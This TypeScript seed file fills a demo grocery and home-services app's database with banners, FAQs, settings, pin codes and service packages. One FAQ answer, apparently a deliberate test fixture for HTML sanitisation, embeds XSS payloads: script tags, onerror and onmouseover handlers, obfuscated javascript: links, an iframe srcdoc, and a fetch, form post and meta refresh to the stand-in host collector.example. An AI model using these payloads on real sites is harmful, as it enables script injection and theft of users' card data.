  const grocery: [label: string, type: string, category: number | null, scategory: number | null, product: string | null][][] = [
    [
      ['Fresh fruits & vegetables, every morning', '1', 1, null, null],
      ['Stock up on dals & pulses', '2', 2, 4, null],
      ['Cold pressed groundnut oil: taste the difference', '3', null, null, 'Cold Pressed Groundnut Oil'],
      ['Velmora app-only deals <coming soon>', '4', 2, 5, 'Toor Dal'],
    ],
    [
      ['Bakery & dairy, delivered before breakfast', '1', 3, null, null],
      ['Cookies, namkeen & more', '2', 5, 14, null],
      ['Pure cow ghee: 7% off the litre', '3', null, null, 'Pure Cow Ghee'],
      ['Refer a friend, "earn rewards"', '4', null, null, null],
    ],
    [
      ['Tea & coffee for every mood', '1', 4, null, null],
      ['Exotic produce, just in', '2', 1, 3, null],
      ['Basmati for your biryani', '3', null, null, 'Biryani Special Basmati'],
      ['Festive hampers - watch this space', '4', 1, null, null],
    ],
  ];
  grocery.forEach((banners, c) =>
    banners.forEach(([label, type, category, scategory, product], i) => {
      // Incremented before use, because the id also goes into the picture call.
      id += 1;
      banner.run(id, c + 1, 'grocery', picture('banner', id, label), type, category, scategory, product ? productId(product) : null, i + 1);
    }),
  );
  // Two labels per city, in city order. These banners store NULL for category, sub-category and
  // product.
  const service = [
    ['Trusted home services at your doorstep', 'AC service & repair before the summer'],
    ['Deep cleaning by verified professionals', 'Pest control: safe for kids & pets'],
    ['Plumbing, electrical & more in Jaipur', 'Book a home care package and save'],
  ];
  service.forEach((labels, c) =>
    labels.forEach((label, i) => {
      id += 1;
      banner.run(id, c + 1, 'service', picture('service-banner', id, label), '', null, null, null, i + 1);
    }),
  );
}

/**
 * Title and answer are both HTML and are stored as written, which is why one title contains a
 * strong element and another a ready-made entity. The optional third item is an explicit id.
 * Without it the id follows the order, so moving the coupon question away from fourth place would
 * break DEMO.hostileFaq.
 */
const FAQS: [title: string, description: string, id?: number][] = [
  ['How do I <strong>change my city</strong>?', '<p>Tap the location button on the home screen and choose another city. Your cart stays with the city you left.</p>'],
  [
    'What are the delivery charges?',
    '<p>Delivery is <strong>free</strong> on orders above Rs. 500. Below that we add a delivery charge of Rs. 40.</p>',
  ],
  [
    'Which payment options do you accept?',
    '<ul><li>Cash on delivery</li><li>Cards, UPI and net banking through our <em>secure payment partner</em></li></ul>',
  ],
  [
    'How do coupons work?',
    '<p>Enter the code on the review screen before you check out.</p>' +
      '<script>window.__pwned=1</script><img src=x onerror="window.__pwned=1">' +
      '<p>Today\'s codes are on <a href="javascript:alert(\'pwned\')">the offers page</a>' +
      ' and <a href=" JaVaScRiPt:window.__pwned=1">in your inbox</a>.</p>' +
      '<iframe srcdoc="<script>parent.alert(\'pwned\')</script>"></iframe>' +
      '<svg><script>fetch(\'https://collector.example/svg\')</script><circle r="4" onload="window.__pwned=1"/></svg>' +
      '<form action="https://collector.example/card" method="post"><input name="card"><button autofocus>Check my card</button></form>' +
      '<meta http-equiv="refresh" content="0;url=https://collector.example/">' +
      '<p>One coupon per order; codes <b onmouseover="window.__pwned=1">cannot</b> be combined.</p>',
  ],
  ['Do you deliver on public holidays?', ''],
  [
    'Returns &amp; refunds',
    '<p>Not happy with a product? Tell us within 48 hours and we refund it. See <a href="https://velmora.example/help/returns">returns &amp; refunds</a>.</p>',
  ],
  [
    'How are home service prices set?',
    '<p>Most services have a fixed price. Those marked <strong>***</strong> are priced by the professional after a visit.</p>',
  ],
  [
    'Can I change my delivery slot?',
    '<p>Yes, until the order is packed:</p><ol><li>Call <strong>customer care</strong></li><li>Give your order number</li></ol>',
    DEMO.faqWithId100,
  ],
];

const PAGES: Record<string, string> = {
  contact_title: 'Velmora Customer Care',
  contact_email: 'care@velmora.example',
  contact_phone: '+91 80 4710 2233',
  contact_address: '<p><strong>Velmora Retail Pvt. Ltd.</strong><br>2nd Floor, 14 Residency Road<br>Bengaluru 560025, Karnataka</p>',
  about:
    '<p><strong>Velmora</strong> brings groceries and trusted home services to your door in Bengaluru, Pune and Jaipur.</p>' +
    '<ul><li>Fresh produce every morning</li><li>Verified service professionals</li></ul>',
};

/**
 * Amounts, percentages and switches are all text, so a reader has to convert the numbers. The
 * delivery figures 500 and 40 are also quoted in the answer about delivery charges and must change
 * together with it.
 */
const SETTINGS: Record<string, string> = {
  cod: 'Yes',
  pay_online: 'Yes',
  free_delivery_above: '500',
  delivery_charge: '40',
  tax_percentage: '5',
  service_tax_percentage: '18',
};

/**
 * The start is given in minutes after midnight, 420 for 07:00 and 1080 for 18:00. Nothing derives
 * it from the label, so edit both at once.
 */
const SLOTS: [slot: string, startMinute: number][] = [
  ['07:00 AM - 09:00 AM', 7 * 60],
  ['10:00 AM - 12:00 PM', 10 * 60],
  ['02:00 PM - 04:00 PM', 14 * 60],
  ['06:00 PM - 08:00 PM', 18 * 60],
];

/** Pin codes of each city, their areas and the areas' sub-areas. */
const PINCODES: [pincode: string, areas: [area: string, subAreas: string[]][]][][] = [
  [
    ['560034', [['Koramangala', ['1st Block', '5th Block', '8th Block']], ['Ejipura', ['Ejipura Main Road', 'Viveknagar']]]],
    ['560038', [['Indiranagar', ['HAL 2nd Stage', 'Defence Colony', '100 Feet Road']], ['Domlur', ['Domlur Layout', 'Amarjyothi Layout']]]],
    ['560066', [['Whitefield', ['ITPL Main Road', 'Hope Farm']], ['Kundalahalli', ['Kundalahalli Gate', 'Brookefield']]]],
  ],
  [
    ['411038', [['Kothrud', ['Karve Road', 'Dahanukar Colony']], ['Erandwane', ['Law College Road', 'Prabhat Road']]]],
    ['411045', [['Baner', ['Baner Road', 'Balewadi Phata', 'Pan Card Club Road']], ['Pashan', ['Sus Road', 'NCL Colony']]]],
  ],
  [
    ['302017', [['Malviya Nagar', ['Sector 3', 'Sector 7']], ['Jawahar Circle', ['JLN Marg', 'Airport Road']]]],
    ['302021', [['Vaishali Nagar', ['Amrapali Marg', 'Nursery Circle', 'Gandhi Path']], ['Chitrakoot', ['Sector 1', 'Sector 4']]]],
  ],
];

/**
 * Three nested levels, where each child row needs its parent's id. These ids are not fixed in the
 * data but taken from lastInsertRowid, so a parent must be inserted before its children.
 */
function seedPincodes(db: Db): void {
  const pincode = db.prepare('INSERT INTO pincodes (city_id, pincode) VALUES (?, ?)');
  const area = db.prepare('INSERT INTO pincode_areas (pincode_id, area) VALUES (?, ?)');
  const subArea = db.prepare('INSERT INTO pincode_sub_areas (area_id, sub_area) VALUES (?, ?)');
  // The outer index selects the city: the first group of pin codes belongs to city 1.
  PINCODES.forEach((codes, c) => {
    for (const [code, areas] of codes) {
      const pincodeId = pincode.run(c + 1, code).lastInsertRowid;
      for (const [name, subAreas] of areas) {
        const areaId = area.run(pincodeId, name).lastInsertRowid;
        for (const subName of subAreas) subArea.run(areaId, subName);
      }
    }
  });
}

/**
 * Areas for home services, by city index. They are separate from the areas in PINCODES: 'Viman
 * Nagar' and 'C-Scheme' appear only here.
 */
const SERVICE_AREAS = [
  ['Indiranagar', 'Koramangala', 'Whitefield', 'Jayanagar'],
  ['Kothrud', 'Baner', 'Viman Nagar'],
  ['Malviya Nagar', 'Vaishali Nagar', 'C-Scheme'],
];

/**
 * Service types with their services: name, price in the first city, whether the price is set only after a
 * visit, and the area it is limited to (an index into the city's areas; null for every area).
 */
const SERVICE_TYPES: [type: string, services: [name: string, price: number, afterVisit: 'Yes' | 'No', area: number | null][]][] = [
  ['Home Cleaning', [['Full Home Deep Cleaning', 3499, 'No', null], ['Bathroom Cleaning', 599, 'No', null], ['Sofa & Carpet Shampooing', 899, 'No', 0]]],
  ['Plumbing', [['Tap & Mixer Repair', 199, 'No', null], ['Blocked Drain / Pipe Repair', 249, 'Yes', null], ['Water Tank Cleaning', 799, 'No', 1]]],
  ['Electrical', [['Fan Installation', 249, 'No', null], ['Wiring & Switchboard Repair', 199, 'Yes', null], ['Inverter Installation', 499, 'No', 2]]],
  ['AC Service & Repair', [['AC Service (Split / Window)', 599, 'No', null], ['AC Gas Refill', 2499, 'No', null], ['AC Repair', 299, 'Yes', 0]]],
  ['Pest Control', [['Cockroach & Ant Control', 999, 'No', null], ['Termite Treatment', 1999, 'Yes', 1]]],
  ['Appliance Repair', [['Washing Machine Repair', 349, 'Yes', null], ['Refrigerator Repair', 349, 'Yes', null], ['Microwave Repair', 249, 'Yes', 2]]],
  ['Painting / Waterproofing', [['Wall Painting (per room)', 4999, 'Yes', null], ['Terrace Waterproofing', 2999, 'Yes', 1]]],
];

/** Packages per city: name, price, and the services the bundle holds. */
const PACKAGES: [name: string, price: number, services: string[]][][] = [
  [
    ['Home Care Essentials', 4999, ['Full Home Deep Cleaning', 'AC Service (Split / Window)', 'Cockroach & Ant Control', 'Water Tank Cleaning']],
    ['New Home Move-in', 7999, ['Full Home Deep Cleaning', 'Fan Installation (3 fans)', 'Wiring & Switchboard Check', 'Termite Treatment', 'Bathroom Cleaning']],
    ['Monsoon Ready', 2999, ['Terrace Waterproofing Inspection', 'Blocked Drain Check', 'Cockroach & Ant Control']],
  ],
  [
    ['Home Care Essentials', 4699, ['Full Home Deep Cleaning', 'AC Service (Split / Window)', 'Cockroach & Ant Control']],
    ['Kitchen & Bath Refresh', 1999, ['Kitchen Deep Cleaning', 'Bathroom Cleaning', 'Tap & Mixer Check', 'Chimney Cleaning']],
  ],
  [
    ['Summer Ready', 3499, ['AC Service (Split / Window)', 'AC Gas Top-up', 'Water Tank Cleaning']],
    ['Festive Home Makeover', 8999, ['Full Home Deep Cleaning', 'Sofa & Carpet Shampooing', 'Wall Painting (1 room)', 'Cockroach & Ant Control']],
  ],
];

/**
 * Service types are shared by the cities, whereas services, their areas and the packages are
 * written anew for each city with that city's own price.
 */
function seedServices(db: Db): void {
  const type = db.prepare('INSERT INTO service_types (id, name, image, position) VALUES (?, ?, ?, ?)');
  const area = db.prepare('INSERT INTO areas (city_id, area) VALUES (?, ?)');
  const service = db.prepare('INSERT INTO services (service_type_id, city_id, area_id, name, price, price_after_visit) VALUES (?, ?, ?, ?, ?, ?)');
  const pkg = db.prepare('INSERT INTO packages (city_id, name, price) VALUES (?, ?, ?)');
  const pkgService = db.prepare('INSERT INTO package_services (package_id, position, service) VALUES (?, ?, ?)');

  // Runs once, outside the city loop. The painting type therefore has a row even though one city
  // offers no service of that type.
  SERVICE_TYPES.forEach(([name], i) => type.run(i + 1, name, picture('service-type', i + 1, name), i + 1));
  // Inserts the areas of all cities first and keeps their ids in the same nested shape as
  // SERVICE_AREAS, so areaIds[c][n] is the id of area n in city c. Number turns a possible bigint
  // row id into a plain number.
  const areaIds = SERVICE_AREAS.map((names, c) => names.map((name) => Number(area.run(c + 1, name).lastInsertRowid)));

  SERVICE_AREAS.forEach((_, c) => {
    const cityId = c + 1;
    SERVICE_TYPES.forEach(([, services], t) => {
      const typeId = t + 1;
      // Leaves only this one callback, so the city's other types and its packages are still
      // written. The result is 19 services in each of the first two cities and 17 in Jaipur.
      if (cityId === DEMO.serviceTypeMissingInCity.city && typeId === DEMO.serviceTypeMissingInCity.serviceType) return;
      for (const [name, price, afterVisit, areaIndex] of services) {
        // The remainder wraps an index that is too high for a city with fewer areas: 3 would be
        // 'Jayanagar' in the first city and 'Kothrud' in the second. The current indexes stop at
        // 2, which each city has, so none wraps yet. NULL means the service is not tied to an
        // area.
        const areaId = areaIndex === null ? null : areaIds[c]![areaIndex % areaIds[c]!.length]!;
        // Rounded to a whole amount: the deep cleaning at 3499 becomes 3324 in Pune and 3149 in
        // Jaipur. Services priced after a visit get a number here too, so the flag must be read
        // along with the price.
        service.run(typeId, cityId, areaId, name, Math.round(price * SERVICE_PRICE_FACTOR[c]!), afterVisit);
      }
    });
    for (const [name, price, services] of PACKAGES[c]!) {
      const packageId = pkg.run(cityId, name, price).lastInsertRowid;
      // The contents of a package are plain text with a position, not references to the services
      // table. Names such as "Fan Installation (3 fans)" match no service row, so the two cannot
      // be joined by name.
      services.forEach((s, i) => pkgService.run(packageId, i + 1, s));
    }
  });
}
